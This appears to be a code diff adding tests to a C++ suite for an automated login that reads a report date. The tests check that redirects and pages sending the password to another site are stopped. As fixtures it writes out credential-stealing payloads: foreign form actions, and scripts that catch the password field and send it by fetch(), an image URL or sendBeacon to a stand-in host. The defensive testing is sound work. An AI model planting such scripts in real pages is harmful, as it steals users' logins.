@@ -160,24 +160,92 @@ TEST_P(A8LoginTest, NothingIsFilledOrSentOnAPageThatMovedToAnotherSite) {
     EXPECT_TRUE(Site.Posts().isEmpty());
 }
 
+// The service's console on a host of its own: a login answered with a 302 there reads the date when
+// that host is listed; unlisted, the guard stops the redirect and the console hears nothing.
 TEST_P(A8LoginTest, TheDateIsReadOnlyOnTheLoginPagesSiteOrOneListed) {
     FakeSite console;
     ASSERT_TRUE(console.IsListening());
     console.AddFormTarget(QStringLiteral("/report"),
                           HtmlPage(QStringLiteral("レポート最終更新日：2005/01/17")));
     const QString consoleOrigin = QStringLiteral("http://127.0.0.1:%1").arg(console.Port());
-    Site.AddPage(QStringLiteral("/login"),
-                 HtmlPage(FormOf(BothFields, console.Url(QStringLiteral("/report")))));
+    Site.AddPage(QStringLiteral("/login"), HtmlPage(FormOf(BothFields, QStringLiteral("/console"))));
+    Site.AddRedirect(QStringLiteral("/console"), console.Url(QStringLiteral("/report")));
 
     const A8Login::Result unlisted = LogIn();
-    EXPECT_EQ(unlisted.Kind, A8Login::Outcome::UnlistedOrigin);
-    EXPECT_EQ(unlisted.ShownOrigin, consoleOrigin);
-    EXPECT_TRUE(unlisted.ReportDate.isEmpty());
+    EXPECT_EQ(unlisted.Kind, A8Login::Outcome::Stopped);
+    EXPECT_EQ(unlisted.Problem.What, PageProblem::Kind::Blocked);
+    EXPECT_TRUE(unlisted.Problem.Message.contains(consoleOrigin)) << unlisted.Problem.Message.toStdString();
+    EXPECT_EQ(console.TotalRequests(), 0);
 
     const A8Login::Result listed =
         LogIn(LoadLimitMs, {QStringLiteral("https://a8.example"), consoleOrigin + u'/'});
-    EXPECT_EQ(listed.Kind, A8Login::Outcome::DateFound);
+    EXPECT_EQ(listed.Kind, A8Login::Outcome::DateFound) << listed.Problem.Message.toStdString();
     EXPECT_EQ(listed.ReportDate, QStringLiteral("2005/01/17"));
+}
+
+// A page that tries to send the login elsewhere, by its markup or by its scripts: nothing reaches
+// the other site, and the login stops saying which site it was.
+TEST_P(A8LoginTest, APageThatSendsTheLoginElsewhereGetsNothingThrough) {
+    FakeSite other;
+    ASSERT_TRUE(other.IsListening());
+    const QString otherOrigin = QStringLiteral("http://127.0.0.1:%1").arg(other.Port());
+    const QString away = other.Url(QStringLiteral("/take"));
+    // Run when the password is filled in, as a hostile script would.
+    const auto onFill = [](const QString& code) {
+        return QStringLiteral("<script>document.getElementsByName('passwd')[0].addEventListener('change',"
+                              " event => { const value = event.target.value; %1 });</script>")
+            .arg(code);
+    };
+    struct Case {
+        const char* What;
+        QString Page;
+        PageProblem::Kind Stop;
+    };
+    const std::vector<Case> cases{
+        {"a form whose action is another site", HtmlPage(FormOf(BothFields, away)),
+         PageProblem::Kind::ForeignForm},
+        {"a button's formaction",
+         HtmlPage(QStringLiteral("<form method=\"post\" action=\"/report\"><input name=\"login\">"
+                                 "<input name=\"passwd\" type=\"password\">"
+                                 "<button type=\"submit\" formaction=\"%1\">ログイン</button></form>")
+                      .arg(away)),
+         PageProblem::Kind::ForeignForm},
+        {"a target=_blank form to another site",
+         HtmlPage(
+             QStringLiteral("<form method=\"post\" target=\"_blank\" action=\"%1\"><input name=\"login\">"
+                            "<input name=\"passwd\" type=\"password\"></form>")
+                 .arg(away)),
+         PageProblem::Kind::ForeignForm},
+        {"a 307 of the login's POST", HtmlPage(FormOf(BothFields, QStringLiteral("/moved"))),
+         PageProblem::Kind::Blocked},
+        {"fetch()",
+         HtmlPage(
+             FormOf(BothFields) +
+             onFill(
+                 QStringLiteral("fetch('%1', {method: 'POST', body: value, mode: 'no-cors'});").arg(away))),
+         PageProblem::Kind::Blocked},
+        {"an image address",
+         HtmlPage(FormOf(BothFields) + onFill(QStringLiteral("new Image().src = '%1?' + value;").arg(away))),
+         PageProblem::Kind::Blocked},
+        {"sendBeacon",
+         HtmlPage(FormOf(BothFields) +
+                  onFill(QStringLiteral("navigator.sendBeacon('%1', value);").arg(away))),
+         PageProblem::Kind::Blocked},
+    };
+    Site.AddRedirect(QStringLiteral("/moved"), away, 307);
+    // The login's own answer comes slowly, so that a request the page made meanwhile is seen.
+    Site.AddNeverLoadingPage(QStringLiteral("/report"), HtmlPage(QStringLiteral("<p>お待ちください</p>")));
+    for (const Case& c : cases) {
+        SCOPED_TRACE(c.What);
+        Site.AddPage(QStringLiteral("/login"), c.Page);
+        const A8Login::Result result = LogIn(8000);
+        EXPECT_EQ(result.Kind, A8Login::Outcome::Stopped);
+        EXPECT_EQ(result.Problem.What, c.Stop) << result.Problem.Message.toStdString();
+        EXPECT_TRUE(result.Problem.Message.contains(otherOrigin)) << result.Problem.Message.toStdString();
+        EXPECT_TRUE(result.ReportDate.isEmpty());
+    }
+    EXPECT_EQ(other.TotalRequests(), 0);
+    EXPECT_TRUE(other.Posts().isEmpty());
 }
 
 TEST_P(A8LoginTest, EachDeadEndEndsWithItsReason) {
